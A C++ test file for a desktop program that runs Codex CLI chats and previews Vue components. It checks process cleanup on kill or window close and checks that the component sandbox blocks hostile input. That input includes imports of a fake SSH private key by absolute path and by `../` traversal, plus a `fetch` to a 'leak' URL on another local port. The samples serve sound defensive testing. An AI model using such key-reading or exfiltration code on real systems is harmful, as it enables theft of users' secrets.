// Page tests of the program's long work and its end: a chat with a command-
// line tool that the window closes or the system kills, and a studio
// component that tries to read or send what is not its own.
#include <signal.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "testing/page_test_support.h"
#include "testing/real_input.h"
#include "testing/scoped_env.h"
#include "testing/temp_dir.h"
#include "testing/test_data.h"
#include "testing/webdriver.h"

namespace vc::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;

// The processes of process group `group` that still run (zombies, which
// only wait for their parent to read their end, do not count).
int alive_in_group(long group) {
  int alive = 0;
  for (const auto &entry : fs::directory_iterator("/proc")) {
    const std::string name = entry.path().filename().string();
    if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
    const std::string stat = read_file(entry.path() / "stat");
    const auto paren = stat.rfind(')');
    if (paren == std::string::npos) continue;
    std::istringstream rest(stat.substr(paren + 2));
    char state = 0;
    long parent = 0, process_group = 0;
    rest >> state >> parent >> process_group;
    if (process_group == group && state != 'Z') ++alive;
  }
  return alive;
}

bool process_ended(long pid) {
  const std::string stat = read_file("/proc/" + std::to_string(pid) + "/stat");
  const auto paren = stat.rfind(')');
  return stat.empty() || (paren != std::string::npos && paren + 2 < stat.size() && stat[paren + 2] == 'Z');
}

// The private folders of chat replies left in `dir`.
int reply_folders(const fs::path &dir) {
  int count = 0;
  for (const auto &entry : fs::directory_iterator(dir)) {
    count += entry.path().filename().string().starts_with("qel-codex-") ? 1 : 0;
  }
  return count;
}

// A Codex CLI signed in whose every chat turn is a minute's work with a
// helper process of its own. The turn writes "<its pid> <the helper's pid>
// <the program's pid>" to `started` once it runs.
struct MinuteLongChat {
  TempDir dir;
  fs::path codex = fs::path(dir.path()) / "codex";
  fs::path started = fs::path(dir.path()) / "started";
  fs::path temporary = fs::path(dir.path()) / "tmp";
  ScopedEnv env;
  long turn = 0, helper = 0, program = 0;

  MinuteLongChat() {
    std::ofstream(codex) << "#!/bin/sh\n"
                            "case \"$1\" in\n"
                            "  login) echo 'Logged in using ChatGPT'; exit 0 ;;\n"
                            "esac\n"
                            "/bin/sleep 60 &\n"
                            "echo $$ $! $PPID > '" << started.string() << ".tmp'\n"
                            "/bin/mv '" << started.string() << ".tmp' '" << started.string() << "'\n"
                            "/bin/sleep 60\n";
    fs::permissions(codex, fs::perms::owner_all);
    fs::create_directories(temporary);
    env.set("QEL_CODEX_BIN", codex.string());
    env.set("TMPDIR", temporary.string());  // where the reply's private folder goes
  }

  // Sends a prompt from the assistant page and waits until the turn runs.
  bool start(WebDriverSession &page) {
    if (!follow_link(page, "/assistant/", "[data-assistant-state]")) return false;
    if (!type_into(page, "[data-chat-input]", "Tell me everything").ok()) return false;
    if (!click_when_enabled(page, "[data-send]")) return false;
    for (int i = 0; i < 100 && !fs::exists(started); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(100));
    std::istringstream in(read_file(started));
    in >> turn >> helper >> program;
    return turn > 0 && helper > 0 && program > 0;
  }
};

// Killed outright mid-turn, the program ends nothing itself: its exit guard
// ends the CLI's whole group and removes the reply's private folder.
TEST_F(PageTest, AKilledProgramLeavesNoChildNorPrivateFolder) {
  TempHome home;
  MinuteLongChat chat;
  auto opened = open_program();
  ASSERT_TRUE(opened.ok()) << opened.error();
  ASSERT_TRUE(chat.start(**opened));
  EXPECT_EQ(alive_in_group(chat.turn), 3);  // the turn, its helper and its own wait
  EXPECT_EQ(reply_folders(chat.temporary), 1);

  ASSERT_EQ(::kill(static_cast<pid_t>(chat.program), SIGKILL), 0);
  std::this_thread::sleep_for(std::chrono::seconds(1));
  EXPECT_EQ(alive_in_group(chat.turn), 0);
  EXPECT_TRUE(process_ended(chat.helper));
  // The guard removes the folder once the group is gone; on a busy machine
  // that can take a moment longer.
  for (int i = 0; i < 50 && reply_folders(chat.temporary) != 0; ++i)
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
  EXPECT_EQ(reply_folders(chat.temporary), 0);
}

// Closing the window as a person does, mid-turn: the program ends its work
// and is gone within two seconds, with nothing of the turn left behind.
TEST_F(PageTest, ClosingTheWindowMidChatEndsTheProgramWithinTwoSeconds) {
  TempHome home;
  MinuteLongChat chat;
  // Under AddressSanitizer the program's leak scan at its very end takes
  // seconds of its own; it is not the program's exit that is measured here.
  const char *asan = std::getenv("ASAN_OPTIONS");
  chat.env.set("ASAN_OPTIONS", std::string(asan && *asan ? std::string(asan) + ":" : "") + "detect_leaks=0");
  auto opened = open_program();
  ASSERT_TRUE(opened.ok()) << opened.error();
  WebDriverSession &page = **opened;
  ASSERT_TRUE(chat.start(page));
  auto input = RealInput::attach(page, kMainWindowTitle);
  ASSERT_TRUE(input.ok()) << input.error();
  ASSERT_EQ((*input)->program_pid(), chat.program);

  ASSERT_TRUE((*input)->click(".window-controls button.close").ok());
  const auto closed = std::chrono::steady_clock::now();
  while (!process_ended(chat.program) && std::chrono::steady_clock::now() - closed < std::chrono::seconds(10)) {
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  const auto took = std::chrono::steady_clock::now() - closed;
  EXPECT_LT(took, std::chrono::seconds(2))
      << std::chrono::duration_cast<std::chrono::milliseconds>(took).count() << " ms";
  EXPECT_EQ(alive_in_group(chat.turn), 0);
  EXPECT_EQ(reply_folders(chat.temporary), 0);
  EXPECT_TRUE(wait_for_no_instance(50));
}

// A component that reads a file of the user's (by its path, or up the
// folders from its own) does not build, and the failure names the import; a
// component that sends to another port of the machine builds, shows, and
// its requests never reach that port.
TEST_F(PageTest, AStudioComponentReadsAndSendsNothingThatIsNotItsOwn) {
  if (!on_path("node") || !on_path("npm")) GTEST_SKIP() << "no Node.js or npm on this machine";
  SourceTreeStudioRunner runner;
  CountingPage other;
  TempDir secrets;
  secrets.write("id_ed25519", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
  const std::string key = secrets / "id_ed25519";

  TempHome home;
  auto opened = open_program();
  ASSERT_TRUE(opened.ok()) << opened.error();
  WebDriverSession &page = **opened;
  ASSERT_TRUE(follow_link(page, "/studio/", "[data-studio-source]"));
  // The preview's outcome: "shown", or the failure the page shows.
  const auto preview = [&](const std::string &component) {
    auto typed = type_into(page, "[data-studio-source]", component);
    if (!typed.ok()) return Json(typed.error());
    if (!click_when_enabled(page, "[data-studio-preview-button]")) return Json("no preview button");
    return poll_page(page, R"JS(
      const main = document.querySelector("[data-studio-state]");
      const failure = document.querySelector("[data-studio-failure]");
      if (failure && failure.textContent.trim()) return "failed: " + failure.textContent.trim();
      return main.dataset.studioState === "shown" ? "shown" : null;
    )JS", 1200);
  };

  const std::string up = "../../../../../../../../../../../.." + key;
  for (const std::string &import : {key + "?raw", up + "?raw"}) {
    const Json outcome = preview("<template><pre>{{ key }}</pre></template>\n<script setup>\nimport key from '" +
                                 import + "'\n</script>\n");
    ASSERT_TRUE(outcome.is_string()) << outcome.dump();
    EXPECT_THAT(outcome.get<std::string>(), HasSubstr("Import of \"" + import + "\" is outside the session folder"));
    EXPECT_THAT(outcome.get<std::string>(), ::testing::Not(HasSubstr("PRIVATE KEY")));
  }

  const std::string there = other.url("/");
  const Json sent = preview("<template><p class=\"made\">{{ state }}</p><img src=\"" + there +
                            "pixel.png\"></template>\n<script setup>\nimport { ref } from 'vue'\n"
                            "const state = ref('sending')\nfetch('" + there + "leak?key=x').then(() => "
                            "{ state.value = 'reached' }, () => { state.value = 'refused' })\n</script>\n");
  ASSERT_EQ(sent, "shown");
  auto frame = page.execute("return document.querySelector('[data-studio-preview]')");
  ASSERT_TRUE(frame.ok()) << frame.error();
  ASSERT_TRUE(page.switch_to_frame(*frame).ok());
  EXPECT_EQ(poll_page(page, R"JS(
    const p = document.querySelector(".made");
    return p && p.textContent.trim() !== "sending" ? p.textContent.trim() : null;
  )JS"), "refused");
  ASSERT_TRUE(page.switch_to_frame(nullptr).ok());
  std::this_thread::sleep_for(std::chrono::seconds(1));
  EXPECT_EQ(other.requests(), 0);
}

}  // namespace
}  // namespace vc::testing
